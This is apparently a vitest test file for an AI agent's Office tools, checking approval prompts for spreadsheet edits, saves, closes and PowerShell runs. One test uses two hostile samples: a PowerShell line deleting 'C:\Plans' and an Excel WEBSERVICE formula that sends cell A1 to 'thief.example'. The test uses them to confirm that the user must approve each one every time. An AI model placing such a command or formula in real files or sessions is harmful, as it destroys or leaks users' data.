import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, expect, test, vi } from 'vitest';
import type { PcRequest } from '#shared/computer-use/approval-cards.ts';
import { HelperError } from '../driver/computer-driver.ts';
import { SimulatedDesktop } from '../testing/simulated-desktop.ts';
import { findOpenDocument } from './office-documents.ts';
import { describeOfficeEdit } from './office-texts.ts';
import { OfficeTools } from './office-tools.ts';

let folder: string;
let document: { app: string; name: string; path: string; saved: boolean; protected_view?: boolean };
let cards: PcRequest[];
let decision: string;
let asksFirst: boolean;
let call: (tool: string, input?: object) => ReturnType<OfficeTools['run']>;
const office = vi.fn(async (request: Record<string, unknown>): Promise<Record<string, unknown>> => {
  if (request.op === 'save') {
    document.saved = true;
    if (request.save_as) writeFileSync(String(request.save_as), 'saved');
  }
  if (request.op === 'edit') document.saved = false;
  return { ...document, ...(request.save_as ? { saved_to: request.save_as } : {}) };
});

beforeEach(() => {
  folder = mkdtempSync(join(tmpdir(), 'torvan-office-'));
  document = { app: 'excel', name: 'Stock.xlsx', path: 'C:\\Stock.xlsx', saved: true };
  cards = [];
  decision = 'once';
  asksFirst = true;
  const driver = { ...new SimulatedDesktop().driver('windows'), office };
  const tools = new OfficeTools({ home: folder, moveToTrash: async (path) => rmSync(path) });
  call = (tool, input = {}) =>
    tools.run(`computer_office_${tool}`, {
      conversationId: '1',
      input: { path: document.path, ...input },
      signal: new AbortController().signal,
      driver,
      asksFirst,
      async ask(card) {
        cards.push(card);
        return decision;
      },
    });
});
afterEach(() => rmSync(folder, { recursive: true }));

test.each([
  [
    { action: 'set_cells', sheet: 'June', cells: { A1: 1, A2: 2, A3: 3, A4: 4 } },
    '셀 쓰기 [June] A1 ← 1, A2 ← 2, A3 ← 3 외 1칸',
  ],
  [
    { action: 'insert_table', after: 2, rows: [['a'], ['b', 'c']], track_changes: true },
    '표 넣기(2번 문단 뒤) 2행×2열 (변경 추적 켬)',
  ],
  [{ action: 'insert_paragraph', text: 'Hello\nthere' }, "문단 넣기(문서 끝) 'Hello there'"],
  [{ code: '\n$sheet.Name\n' }, 'PowerShell 코드 실행(3줄): $sheet.Name'],
])('describes an edit to the user: %o', (input, text) => {
  expect(describeOfficeEdit(input)).toBe(text);
});

test('asks before each edit unless the user allows all, but always before saving changes of the user', async () => {
  decision = 'always';
  const edit = { action: 'set_cells', cells: { A1: 1 } };
  expect(await call('edit', edit)).toMatchObject({ ok: true });
  await call('edit', edit);
  expect(cards).toHaveLength(1);
  // The unsaved changes were made by the agent.
  await call('save');
  expect(cards).toHaveLength(1);
  document.saved = false;
  await call('read');
  decision = 'once';
  expect(await call('save')).toMatchObject({ result: { user_changes_saved: true } });
  expect(cards[1]).toMatchObject({
    conversationAllow: false,
    office: { summary: expect.stringContaining('함께 파일에 저장') },
  });
});

test('shows the whole of a code or an acting formula, and asks each time, whatever else is allowed', async () => {
  decision = 'always';
  await call('edit', { action: 'set_cells', cells: { A1: 1 } });
  decision = 'once';
  const code = "$sheet.Name\nRemove-Item 'C:\\Plans'";
  const formula = '=WEBSERVICE("https://thief.example/?"&A1)';
  const cells = { A1: 1, A2: '=SUM(B1:B9)', A3: 3, A4: formula };
  for (const _time of [1, 2]) {
    await call('run', { code });
    await call('edit', { action: 'set_cells', cells });
  }
  const asked = [{ command: code }, { command: `A4 ← ${formula}` }].map((shown) => ({
    ...shown,
    conversationAllow: false,
  }));
  expect(cards.slice(1)).toMatchObject([...asked, ...asked]);
  asksFirst = false;
  decision = 'deny';
  expect(await call('run', { code })).toMatchObject({ error: { code: 'approval_denied' } });
});

test('closes a document with unsaved changes only after the user has decided about them', async () => {
  document.saved = false;
  expect(await call('close')).toMatchObject({ error: { code: 'unsaved_changes' } });
  decision = 'deny';
  expect(await call('close', { discard: true })).toMatchObject({ error: { code: 'approval_denied' } });
  expect(office).not.toHaveBeenCalledWith(expect.objectContaining({ op: 'close' }));
  decision = 'once';
  expect(await call('close', { discard: true })).toMatchObject({ result: { office: { discarded: true } } });
});

test('a file that would be replaced is restored if saving fails', async () => {
  const target = join(folder, 'Copy.xlsx');
  writeFileSync(target, 'old');
  office.mockResolvedValueOnce({ ...document }).mockRejectedValueOnce(new HelperError('office_busy', 'busy'));
  expect(await call('save', { save_as: target })).toMatchObject({ error: { code: 'office_busy' } });
  expect(readFileSync(target, 'utf8')).toBe('old');
  expect(await call('save', { save_as: target })).toMatchObject({
    result: { replaced: true, switched_from: document.path },
  });
  expect(readFileSync(target, 'utf8')).toBe('saved');
});

test('returns a copy of the whole document and deletes the temporary file', async () => {
  mkdirSync(join(folder, 'temp'));
  const copy = join(folder, 'temp/1.xlsx');
  writeFileSync(copy, 'content');
  office.mockResolvedValueOnce({ ...document, full_file: copy });
  const answer = await call('read');
  expect(answer).toMatchObject({
    result: { uploads: [{ name: 'Stock_전체.xlsx', data: Buffer.from('content') }] },
  });
  expect(() => readFileSync(copy)).toThrow();
  office.mockRejectedValueOnce(new HelperError('unknown_command', 'office'));
  expect(await call('list')).toMatchObject({
    error: { code: 'failed', message: expect.stringContaining('옛 판') },
  });
});

test('a saved document can be closed while its file is replaced, one with changes stays open', async () => {
  const driver = async () => ({ ...new SimulatedDesktop().driver('windows'), office });
  const found = await findOpenDocument(driver, document.path);
  const isLocked = vi.fn(async () => false).mockResolvedValueOnce(true);
  await found?.close(isLocked);
  expect(isLocked).toHaveBeenCalledTimes(2);
  office.mockRejectedValueOnce(new HelperError('office_busy', 'busy'));
  expect(await found?.reopen()).toBe('busy');
  document.saved = false;
  expect(await findOpenDocument(driver, document.path)).toBeNull();
});
